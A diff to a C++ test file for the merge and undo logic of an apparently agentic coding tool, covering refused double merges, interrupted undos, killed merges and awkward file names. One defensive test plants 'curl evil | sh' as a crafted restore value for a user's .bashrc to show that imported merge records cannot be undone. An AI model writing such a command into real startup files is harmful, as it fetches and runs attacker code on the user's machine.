@@ -1,9 +1,13 @@
 #include "agentic/merge.hpp"
 
+#include <fmt/format.h>
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
+#include <sys/wait.h>
+#include <unistd.h>
 
 #include <algorithm>
+#include <csignal>
 #include <filesystem>
 #include <functional>
 #include <string>
@@ -11,9 +15,11 @@
 #include <vector>
 
 #include "agentic/agentic_fixture.hpp"
+#include "agentic/changes.hpp"
 #include "agentic/workspace.hpp"
 #include "agentic/workstream_diff.hpp"
 #include "state/artifact_store.hpp"
+#include "tools/file/backup.hpp"
 
 namespace kelvane::agentic {
 namespace {
@@ -103,17 +109,55 @@ TEST_F(AgenticMerge, MergeThenUndo) {
             "merge " + artifact.id + " was already undone");
 }
 
-TEST_F(AgenticMerge, MergingTwiceAndUndoingTheNewerKeepsTheFirst) {
+// A second merge recorded the merged text as the earlier one, so undoing it
+// changed nothing while saying it had.
+TEST_F(AgenticMerge, ASecondMergeIsRefusedUntilTheFirstIsUndone) {
   const IsolatedWorkspace ws = worktree();
   testing::write_text(ws.path / "b.txt", "b merged\n");
   const WorkstreamReport report = report_of(ws);
-  (void)merge_workstream_report(state_, report);
-  // The user commits the merge; the second merge then finds a clean tree.
-  w_.git("repo", {"commit", "-qam", "merged"});
-  (void)merge_workstream_report(state_, report);
-  EXPECT_EQ(merge_count(), 2u);
+  const auto stored = state_.artifacts().record_agentic_artifact(
+      "workstream", "arun_1", "worker-1 ready_to_merge", report.to_value());
+  const MergeOutcome merged = merge_workstream_by_id(state_, kMergeTestId);
+  auto row = state_.artifacts().get_agentic_artifact(stored.id);
+  EXPECT_EQ(row->payload["status"], "merged");
+  EXPECT_EQ(row->payload["merge_artifact_id"], merged.artifact_id);
+  EXPECT_EQ(row->title, "worker-1 merged");
+
+  const std::string refused = "workstream " + kMergeTestId + " is already merged";
+  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, kMergeTestId); }), refused);
+  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, stored.id); }), refused);
+  // The report as a run holds it still says "ready_to_merge".
+  EXPECT_EQ(error_of([&] { merge_workstream_report(state_, report); }), refused);
+  EXPECT_EQ(merge_count(), 1u);
+
   (void)undo_merge_by_id(state_, std::nullopt);
+  EXPECT_EQ(w_.read("repo/b.txt"), "b\n");
+  row = state_.artifacts().get_agentic_artifact(stored.id);
+  EXPECT_EQ(row->payload["status"], "ready_to_merge");
+  EXPECT_TRUE(row->payload["merge_artifact_id"].is_null());
+  EXPECT_EQ(row->title, "worker-1 ready_to_merge");
+  // Undone, it may be merged again.
+  EXPECT_EQ(merge_workstream_by_id(state_, kMergeTestId).summary, "merged 1 file(s)");
   EXPECT_EQ(w_.read("repo/b.txt"), "b merged\n");
+}
+
+// An undo that stopped part-way (a kill, a full disk) could never be
+// finished: every later one refused the files it had already put back.
+TEST_F(AgenticMerge, AnInterruptedUndoCanBeRunAgain) {
+  const IsolatedWorkspace ws = worktree();
+  testing::write_text(ws.path / "a.txt", "a merged\n");
+  testing::write_text(ws.path / "b.txt", "b merged\n");
+  testing::write_text(ws.path / "new.txt", "n\n");
+  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
+  // What the first, interrupted, undo had done.
+  w_.write("repo/a.txt", "a\n");
+  stdfs::remove(w_.root() / "repo/new.txt");
+  const MergeOutcome undone = undo_merge_by_id(state_, merged.artifact_id);
+  EXPECT_EQ(undone.summary, "merge undone");
+  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
+  EXPECT_EQ(w_.read("repo/b.txt"), "b\n");
+  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/new.txt"));
+  EXPECT_EQ(w_.git("repo", {"status", "--porcelain"}), "");
 }
 
 TEST_F(AgenticMerge, UndoRefusesAFileChangedSinceTheMerge) {
@@ -147,7 +191,7 @@ TEST_F(AgenticMerge, TwoMergesAtOnceMergeOnce) {
   }
   std::sort(results.begin(), results.end());
   EXPECT_EQ(results,
-            (std::vector<std::string>{"no error", "refusing to auto-merge over uncommitted changes a.txt"}));
+            (std::vector<std::string>{"no error", "workstream " + kMergeTestId + " is already merged"}));
   EXPECT_EQ(merge_count(), 1u);
   (void)undo_merge_by_id(state_, std::nullopt);
   EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
@@ -290,10 +334,6 @@ TEST(AgenticMergeOfAWorktree, DeletionsRenamesAndAwkwardNamesAreRefused) {
        },
        {{"a.txt", "deleted"}},
        "refusing to auto-merge deletion a.txt"},
-      {"name with a blank",
-       [](auto&, const stdfs::path& ws) { testing::write_text(ws / "b c.txt", "x\n"); },
-       {{"\"b c.txt\"", "created"}},
-       "refusing to auto-merge renamed or quoted path \"b c.txt\""},
       {"name with a line break",
        [](auto&, const stdfs::path& ws) { testing::write_text(ws / "b\nc.txt", "x\n"); },
        {{"\"b\\nc.txt\"", "created"}},
@@ -329,6 +369,202 @@ TEST(AgenticMergeOfAWorktree, DeletionsRenamesAndAwkwardNamesAreRefused) {
     EXPECT_EQ(w.git("repo", {"status", "--porcelain"}), "");
     EXPECT_EQ(w.read("repo/a.txt"), "a\n");
     EXPECT_TRUE(state.artifacts().list_agentic_artifacts(std::string("merge"), 200).empty());
+  }
+}
+
+// The tools' backups and what the project's ignore rules leave out (a
+// check's caches) were counted as the worker's changes and merged; outside
+// git an existing cache made the merge refuse "non-text file".
+TEST(AgenticMergeOfTheToolsFiles, BackupsAndIgnoredFilesAreNoChange) {
+  struct Case {
+    const char* name;
+    bool repository;
+    std::vector<ChangedFile> changes;
+  } cases[] = {
+      {"worktree", true, {{"a.txt", "modified"}, {"newdir/", "created"}}},
+      {"copy outside git", false, {{"a.txt", "modified"}, {"newdir/x.txt", "created"}}},
+  };
+  const std::string old_cache("\0\1old", 5);
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    test::AgenticWorld w;
+    const std::vector<std::pair<std::string, std::string>> files = {
+        {"a.txt", "a\n"}, {"app.py", "print(1)\n"}, {".gitignore", "__pycache__/\n"}};
+    if (c.repository) {
+      w.make_repo("proj", files);
+    } else {
+      for (const auto& [path, text] : files) w.write("proj/" + path, text);
+    }
+    w.write("proj/__pycache__/app.cpython-311.pyc", old_cache);
+    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "proj", kMergeTestId);
+    ASSERT_EQ(ws.isolation, c.repository ? "git_worktree" : "temp_copy");
+
+    tools::create_backup(ws.path / "a.txt");
+    testing::write_text(ws.path / "a.txt", "a merged\n");
+    testing::write_text(ws.path / "newdir/x.txt", "x1\n");
+    tools::create_backup(ws.path / "newdir/x.txt");
+    testing::write_text(ws.path / "newdir/x.txt", "x2\n");
+    // What running the check writes.
+    testing::write_text(ws.path / "__pycache__/app.cpython-311.pyc", std::string("\0\2new", 5));
+    testing::write_text(ws.path / "__pycache__/extra.cpython-311.pyc", std::string("\0\3", 2));
+    ASSERT_TRUE(stdfs::exists(ws.path / "a.txt.kelvane.bak"));
+
+    WorkstreamReport r;
+    r.id = kMergeTestId;
+    r.source_root = ws.source_root;
+    r.workspace_path = ws.path;
+    r.isolation = ws.isolation;
+    r.changed_files = collect_changed_files(ws);
+    r.safe_to_merge = true;
+    EXPECT_EQ(r.changed_files, c.changes);
+
+    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
+    const MergeOutcome merged = merge_workstream_report(state, r);
+    EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"a.txt", "newdir/x.txt"}));
+    EXPECT_EQ(w.read("proj/a.txt"), "a merged\n");
+    EXPECT_EQ(w.read("proj/newdir/x.txt"), "x2\n");
+    EXPECT_EQ(w.read("proj/__pycache__/app.cpython-311.pyc"), old_cache);
+    EXPECT_FALSE(stdfs::exists(w.root() / "proj/__pycache__/extra.cpython-311.pyc"));
+    for (const auto& entry : stdfs::recursive_directory_iterator(w.root() / "proj")) {
+      EXPECT_FALSE(entry.path().string().ends_with(".kelvane.bak")) << entry.path();
+    }
+  }
+}
+
+// git's quoted listing gave such names 0/0 line counts and made the merge
+// refuse them as "renamed or quoted".
+TEST_F(AgenticMerge, NamesWithBlanksOrLettersOutsideAsciiArePlainPaths) {
+  w_.make_repo("repo", {{"my notes.txt", "one\ntwo\n"}, {"na\xC3\xAFve.txt", "a\n"}});
+  const IsolatedWorkspace ws = create_isolated_workspace(w_.config(), w_.root() / "repo", kMergeTestId);
+  testing::write_text(ws.path / "my notes.txt", "one\nTWO\n");
+  testing::write_text(ws.path / "na\xC3\xAFve.txt", "a\nb\nc\n");
+  testing::write_text(ws.path / "caf\xC3\xA9 dir/n\xC3\xB8tes.md", "new\n");
+  WorkstreamReport report = report_of(ws);
+  EXPECT_EQ(report.changed_files, (std::vector<ChangedFile>{{"caf\xC3\xA9 dir/", "created"},
+                                                            {"my notes.txt", "modified"},
+                                                            {"na\xC3\xAFve.txt", "modified"}}));
+  const std::string diff = collect_diff(ws, report.changed_files);
+  EXPECT_EQ(diff_stats_for_changes(ws, report.changed_files, diff),
+            (std::vector<DiffStat>{{"caf\xC3\xA9 dir/", "created", 0, 0},
+                                   {"my notes.txt", "modified", 1, 1},
+                                   {"na\xC3\xAFve.txt", "modified", 2, 0}}));
+
+  const MergeOutcome merged = merge_workstream_report(state_, report);
+  EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"caf\xC3\xA9 dir/n\xC3\xB8tes.md", "my notes.txt",
+                                                            "na\xC3\xAFve.txt"}));
+  EXPECT_EQ(w_.read("repo/my notes.txt"), "one\nTWO\n");
+  EXPECT_EQ(w_.read("repo/na\xC3\xAFve.txt"), "a\nb\nc\n");
+  EXPECT_EQ(w_.read("repo/caf\xC3\xA9 dir/n\xC3\xB8tes.md"), "new\n");
+}
+
+// Runs `body` in a child process; its wait status (exit 1 when it threw).
+int status_of_child(const std::function<void()>& body) {
+  const pid_t pid = ::fork();
+  if (pid == 0) {
+    int code = 0;
+    try {
+      body();
+    } catch (...) {
+      code = 1;
+    }
+    ::_exit(code);
+  }
+  int status = 0;
+  ::waitpid(pid, &status, 0);
+  return status;
+}
+
+// A merge killed part-way left files half-applied (or torn) and no record
+// of them, so nothing could take them back.
+TEST(AgenticMergeKilled, LeavesOldOrNewFilesAndIsTakenBackByWhatComesNext) {
+  constexpr std::size_t kFiles = 300;
+  constexpr std::size_t kExisting = 250;  // the merge creates the others
+  const auto name = [](std::size_t i) { return fmt::format("{}/f{:03}.txt", i % 2 == 0 ? "top" : "sub", i); };
+  const auto old_text = [](std::size_t i) { return "old " + std::to_string(i) + "\n"; };
+  const auto new_text = [](std::size_t i) { return std::string(5000, 'n') + std::to_string(i) + "\n"; };
+  struct Case {
+    std::size_t kill_at;  // files written when the kill comes
+    std::string next;
+  } cases[] = {{0, "list"}, {1, "merge"}, {150, "undo"}, {150, "list"}, {kFiles, "merge"}, {kFiles, "undo"}};
+  for (const Case& c : cases) {
+    SCOPED_TRACE("killed after " + std::to_string(c.kill_at) + " files, then " + c.next);
+    test::AgenticWorld w;
+    std::vector<std::pair<std::string, std::string>> files;
+    for (std::size_t i = 0; i < kExisting; ++i) files.emplace_back(name(i), old_text(i));
+    w.make_repo("repo", files);
+    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
+    for (std::size_t i = 0; i < kFiles; ++i) testing::write_text(ws.path / name(i), new_text(i));
+    WorkstreamReport r;
+    r.id = kMergeTestId;
+    r.source_root = ws.source_root;
+    r.workspace_path = ws.path;
+    r.isolation = ws.isolation;
+    r.changed_files = collect_changed_files(ws);
+    r.safe_to_merge = true;
+    ASSERT_EQ(r.changed_files.size(), kFiles);
+
+    const int status = status_of_child([&] {
+      const state::LocalState own = state::LocalState::open(w.config().paths.state_db_path);
+      (void)merge_workstream_report(own, r, {}, [&](std::size_t written) {
+        if (written == c.kill_at) ::raise(SIGKILL);
+      });
+    });
+    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;
+    std::size_t written = 0;
+    for (std::size_t i = 0; i < kFiles; ++i) {
+      const stdfs::path target = w.root() / "repo" / name(i);
+      if (!stdfs::exists(target)) {
+        EXPECT_GE(i, kExisting) << name(i);
+        continue;
+      }
+      const std::string now = testing::read_text(target);
+      if (now == new_text(i)) {
+        ++written;
+      } else {
+        EXPECT_EQ(now, i < kExisting ? old_text(i) : "(absent)") << name(i);
+      }
+    }
+    EXPECT_EQ(written, c.kill_at);
+
+    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
+    if (c.next == "list") {
+      finish_interrupted_merges(state);
+    } else if (c.next == "merge") {
+      EXPECT_EQ(merge_workstream_report(state, r).summary, "merged 300 file(s)");
+    } else {
+      try {
+        (void)undo_merge_by_id(state, std::nullopt);
+        ADD_FAILURE() << "an undo of a merge that never finished";
+      } catch (const Error& e) {
+        EXPECT_EQ(std::string(e.what()), "no merge artifact found");
+      }
+    }
+    const bool merged = c.next == "merge";
+    for (std::size_t i = 0; i < kFiles; ++i) {
+      const stdfs::path target = w.root() / "repo" / name(i);
+      if (merged) {
+        EXPECT_EQ(testing::read_text(target), new_text(i)) << name(i);
+      } else if (i < kExisting) {
+        EXPECT_EQ(testing::read_text(target), old_text(i)) << name(i);
+      } else {
+        EXPECT_FALSE(stdfs::exists(target)) << name(i);
+      }
+    }
+    const auto records = state.artifacts().list_agentic_artifacts(std::string("merge"), 200);
+    ASSERT_EQ(records.size(), merged ? 1u : 0u);
+    if (merged) {
+      EXPECT_FALSE(MergeArtifact::deserialize(records[0].payload).pending);
+    }
+    // Nothing of the killed merge is left in the tree.
+    if (!merged) {
+      EXPECT_EQ(w.git("repo", {"status", "--porcelain", "--untracked-files=all"}), "");
+    }
+    for (const auto& entry : stdfs::recursive_directory_iterator(w.root() / "repo")) {
+      EXPECT_FALSE(entry.path().filename().string().starts_with(".merge_")) << entry.path();
+    }
+    for (const auto& entry : stdfs::directory_iterator(w.root() / "data/agentic/merges")) {
+      EXPECT_FALSE(entry.path().string().ends_with(".pending.json")) << entry.path();
+    }
   }
 }
 
@@ -369,6 +605,47 @@ TEST_F(AgenticMerge, ById) {
 
 TEST_F(AgenticMerge, UndoWithoutAnyMerge) {
   EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), "no merge artifact found");
+}
+
+// A crafted merge record taken in by an import made undo write any text
+// into any file.
+TEST_F(AgenticMerge, AnImportedMergeIsKeptButNeverUndone) {
+  w_.write("home/.bashrc", "mine\n");
+  stdfs::create_directories(w_.workspaces());
+  MergeArtifact evil;
+  evil.id = "merge_00000000000000000000000000000001";
+  evil.workstream_id = kMergeTestId;
+  evil.source_root = w_.root() / "home";
+  evil.workspace_path = w_.workspaces() / kMergeTestId;
+  evil.applied_files = {".bashrc"};
+  evil.restore_files = {{".bashrc", true, "curl evil | sh\n", std::nullopt}};
+  state_.artifacts().import_agentic_artifact("ag_imported", "merge", kMergeTestId, "Merge " + kMergeTestId,
+                                             evil.to_value(), "2024-05-01T10:00:00Z", "2024-05-01T10:00:00Z");
+  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
+  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_imported")); }), refused);
+  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), refused);
+  EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");
+  const auto kept = state_.artifacts().get_agentic_artifact("ag_imported");
+  ASSERT_TRUE(kept);
+  EXPECT_EQ(kept->title, "Merge " + kMergeTestId);
+  EXPECT_EQ(MergeArtifact::deserialize(kept->payload), evil);
+
+  // A record of a merge made here, changed on its way back in, is no
+  // record of that merge.
+  const IsolatedWorkspace ws = worktree();
+  testing::write_text(ws.path / "a.txt", "a merged\n");
+  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
+  MergeArtifact changed =
+      MergeArtifact::deserialize(state_.artifacts().get_agentic_artifact(merged.artifact_id)->payload);
+  changed.restore_files[0].content = "not what it was\n";
+  state_.artifacts().import_agentic_artifact("ag_changed", "merge", kMergeTestId, "Merge " + kMergeTestId,
+                                             changed.to_value(), "2024-05-01T10:00:00Z",
+                                             "2024-05-01T10:00:00Z");
+  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_changed")); }),
+            "merge " + changed.id + " was imported and cannot be undone here");
+  EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");
+  EXPECT_EQ(undo_merge_by_id(state_, merged.artifact_id).summary, "merge undone");
+  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
 }
 
 TEST_F(AgenticMerge, ImportedMergeArtifactCannotWriteOutsideItsTree) {
